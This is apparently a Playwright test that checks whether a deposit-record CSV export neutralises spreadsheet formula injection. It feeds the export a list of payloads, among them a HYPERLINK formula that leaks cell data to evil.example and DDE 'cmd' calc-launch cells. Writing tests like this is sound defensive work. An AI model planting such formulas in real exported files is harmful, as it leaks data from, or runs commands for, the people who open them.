import { readFile } from 'node:fs/promises'
import { test, expect } from '../fixtures'
import { rewriteReply } from './securityHelpers'

// Cells a spreadsheet would run, as a back-end could send them in any text field of a record.
const FORMULAS = [
  '=HYPERLINK("https://evil.example/?leak="&A1,"Open")',
  '+cmd|" /C calc"!A0',
  '-2+3+cmd|" /C calc"!A0',
  '@SUM(1+1)*cmd|" /C calc"!A0',
  '\t=1+1',
  '\r=1+1',
]

test('the exported record file keeps every formula a text', async ({ page, signIn }) => {
  await rewriteReply(page, /^\/api\/session\/member\/deposit$/, (d) => ({
    ...(d as object),
    total: FORMULAS.length,
    records: FORMULAS.map((f, i) => ({
      serialNumber: f,
      depositAmount: 100 + i,
      status: 'SUCCESS',
      depositDate: '2026-12-01 10:00:00',
    })),
  }))
  await signIn('/account/transit')
  await expect(page.getByTestId('table-deposit').getByRole('row').nth(1)).toBeVisible()
  const download = page.waitForEvent('download')
  await page.getByRole('button', { name: 'Export' }).click()
  const text = await readFile((await (await download).path())!, 'utf8')
  // each data line's first cell, quotes taken off as a spreadsheet reads them
  const firstCells = text
    .replace(/^\uFEFF/, '')
    .split(/\r\n(?=(?:[^"]*"[^"]*")*[^"]*$)/)
    .slice(1)
    .filter(Boolean)
    .map((line) => {
      const m = /^"((?:[^"]|"")*)"|^([^,]*)/.exec(line)!
      return m[1] !== undefined ? m[1].replaceAll('""', '"') : m[2]!
    })
  // the file holds the rows of the page shown
  expect(firstCells.length).toBeGreaterThanOrEqual(5)
  for (const cell of firstCells) expect(cell, cell).toMatch(/^'/)
  expect(firstCells.map((c) => c.slice(1))).toEqual(FORMULAS.slice(0, firstCells.length))
})
